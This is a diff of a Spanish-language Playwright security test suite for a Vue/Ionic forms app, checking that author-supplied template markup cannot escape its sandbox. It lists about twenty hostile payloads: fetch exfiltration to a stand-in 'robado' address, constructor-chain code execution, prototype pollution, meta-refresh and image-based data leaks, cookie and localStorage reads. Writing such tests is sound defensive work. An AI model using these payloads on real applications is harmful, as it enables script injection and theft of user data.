@@ -300,41 +300,81 @@ describe('textos del servidor y del usuario', () => {
 });
 
 describe('marcado que intenta salir de su modelo', () => {
-  interface Intento {
-    caso: string;
-    marcado: string;
-    /** "vacio": el bloque se dibuja y el intento no da nada; "aviso": el bloque muestra su aviso. */
-    resultado: 'vacio' | 'aviso';
-  }
-  const robar = `fetch('/robado')`;
-  const intentos: Intento[] = [
-    { caso: 'window', marcado: `{{ window && window.location.href }}`, resultado: 'vacio' },
+  // La otra dirección a la que el autor hostil quiere llegar; ninguna petición debe nombrarla.
+  const fuera = 'http://127.0.0.1:9/robado';
+  const robar = `fetch('${fuera}')`;
+  /** Un intento por clase de ataque, tal como lo escribiría un autor hostil; cada uno deja el aviso del bloque. */
+  const intentos: Array<{ caso: string; marcado: string }> = [
     {
-      caso: 'localStorage',
-      marcado: `{{ localStorage && localStorage.getItem('userLogin') }}`,
-      resultado: 'vacio',
+      caso: 'una referencia de función con un método abreviado',
+      marcado: `<p :ref="({ r(e) { e && e.ownerDocument.defaultView.${robar} } }).r">x</p>`,
     },
-    { caso: 'document.cookie', marcado: `{{ document && document.cookie }}`, resultado: 'vacio' },
-    { caso: 'fetch', marcado: `{{ fetch && ${robar} }}`, resultado: 'vacio' },
-    { caso: 'globalThis', marcado: `{{ globalThis.${robar} }}`, resultado: 'aviso' },
+    {
+      caso: 'un gancho de vnode',
+      marcado: `<p :onVnodeMounted="({ r(v) { v.el.ownerDocument.defaultView.${robar} } }).r">x</p>`,
+    },
+    {
+      caso: 'un manejador ligado como atributo',
+      marcado: `<ion-button :onClick="({ r(e) { e.view.${robar} } }).r">Tocar</ion-button>`,
+    },
+    {
+      caso: 'component :is con una plantilla propia',
+      marcado: `<component :is="{ template: '<img src=${fuera}>' }"></component>`,
+    },
+    {
+      caso: 'una imagen que saca las respuestas',
+      marcado: `<img :src="'${fuera}?' + JSON.stringify(hash)" alt="">`,
+    },
+    { caso: 'un fondo de otro sitio', marcado: `<div style="background-image:url(${fuera})">x</div>` },
+    { caso: 'meta refresh', marcado: `<meta http-equiv="refresh" content="0;url=${fuera}">` },
+    { caso: 'form action', marcado: `<form action="${fuera}"><button>Enviar</button></form>` },
+    {
+      caso: 'component is="style"',
+      marcado: `<component is="style">ion-content { display: none }</component>`,
+    },
+    {
+      caso: 'la contaminación de Object.prototype',
+      marcado: `<ion-button @click="({})['constr'+'uctor']['proto'+'type'].x = 1">Tocar</ion-button>`,
+    },
+    {
+      caso: 'un bloque estático de clase',
+      marcado: `<p :title="(class { static { document.title = 'x' } })">x</p>`,
+    },
+    {
+      caso: '$patch de la tienda',
+      marcado: `<ion-button @click="$patch({ guardar: 1 })">Tocar</ion-button>`,
+    },
+    { caso: 'guardar en cada dibujo', marcado: `<p>{{ guardar(1) }}</p>` },
+    { caso: 'window', marcado: `{{ window && window.location.href }}` },
+    { caso: 'localStorage', marcado: `{{ localStorage && localStorage.getItem('userLogin') }}` },
+    { caso: 'document.cookie', marcado: `{{ document && document.cookie }}` },
+    { caso: 'fetch', marcado: `{{ fetch && ${robar} }}` },
+    { caso: 'globalThis', marcado: `{{ globalThis.${robar} }}` },
     {
       caso: 'la cadena de constructores',
       marcado: `{{ estado.constructor.constructor("return ${robar}")() }}`,
-      resultado: 'aviso',
     },
     {
       caso: 'la cadena de constructores con nombres calculados',
       marcado: `{{ hash[2]['constr' + 'uctor']['constr' + 'uctor']("return ${robar}")() }}`,
-      resultado: 'aviso',
     },
     {
       caso: 'la ventana del evento de un toque',
       marcado: `<ion-button @click="hash[2].respuesta = $event.view.${robar}">Tocar</ion-button>`,
-      resultado: 'aviso',
     },
   ];
 
-  it.each(intentos)('$caso: $resultado, ninguna petición sale y el registro se guarda una vez', async (i) => {
+  /** Lo que un intento podría haber cambiado en la página: título, dirección, prototipos, estilos de la aplicación. */
+  const huellas = (page: Page) =>
+    page.evaluate(() => ({
+      titulo: document.title,
+      prototipo: Object.getOwnPropertyNames(Object.prototype).sort().join(','),
+      contaminado: ({} as Record<string, unknown>).x !== undefined,
+      estilosEnLaApp: document.querySelectorAll('#app style, #app meta, #app form, #app iframe').length,
+      contenidoVisible: getComputedStyle(document.querySelector('ion-content') as Element).display !== 'none',
+    }));
+
+  it.each(intentos)('$caso: el bloque muestra su aviso y nada sale de la página', async (i) => {
     const preguntas = [
       entrada(1, 'PANEL', 'Intento', `<div class="intento" data-testid="intento">${i.marcado}</div>`),
       texto(2, 'Cliente'),
@@ -349,21 +389,34 @@ describe('marcado que intenta salir de su modelo', () => {
         return resto;
       });
     const antes = await sesion();
+    const huellasAntes = await huellas(page);
     await abrirFormulario(page, 'Marcado curioso');
     await sinCapa(page);
-    if (i.resultado === 'vacio') {
-      await expect.poll(() => page.getByTestId('intento').textContent()).toBe('');
-      await campo(page, 'Cliente').fill('Sin salir');
-    } else {
-      await expect.poll(() => page.locator('.marcado-roto p').textContent()).toBe(AVISO_BLOQUE);
-      expect(await page.getByTestId('intento').count()).toBe(0);
-    }
+    await expect.poll(() => page.locator('.marcado-roto p').textContent()).toBe(AVISO_BLOQUE);
+    expect(await page.getByTestId('intento').count()).toBe(0);
+    expect(page.url()).toMatch(/#\/home\/form/);
+    expect(await huellas(page)).toEqual({ ...huellasAntes, contenidoVisible: true });
     await guardarPendiente(page);
-    const todos = await registros(page);
-    expect(todos).toHaveLength(1);
-    if (i.resultado === 'vacio') expect(respuestaEn(todos[0], 2)).toBe('Sin salir');
+    expect(await registros(page)).toHaveLength(1);
     expect(peticiones.urls.filter((u) => u.includes('robado'))).toEqual([]);
     expect(await sesion()).toEqual(antes);
+    expect(await huellas(page)).toEqual(huellasAntes);
+    await context.close();
+  });
+
+  it('una imagen ligada a una respuesta no pide una dirección de otro sitio, aunque el usuario la escriba', async () => {
+    const preguntas = [
+      entrada(1, 'PANEL', 'Vista', `<img data-testid="vista" :src="hash[2].respuesta" alt="Vista previa">`),
+      texto(2, 'Cliente'),
+      entrada(3, 'FINALIZAR', 'Finalizar', finalizar(3)),
+    ];
+    const { page, context, peticiones } = await conCatalogo([formulario(158, 'Vista previa', preguntas)]);
+    await abrirFormulario(page, 'Vista previa');
+    await campo(page, 'Cliente').fill(`${fuera}.png`);
+    await expect.poll(() => page.getByTestId('vista').getAttribute('src')).toBeNull();
+    await campo(page, 'Cliente').fill('img/qr.png');
+    await expect.poll(() => page.getByTestId('vista').getAttribute('src')).toBe('img/qr.png');
+    expect(peticiones.urls.filter((u) => u.includes('robado'))).toEqual([]);
     await context.close();
   });
 });
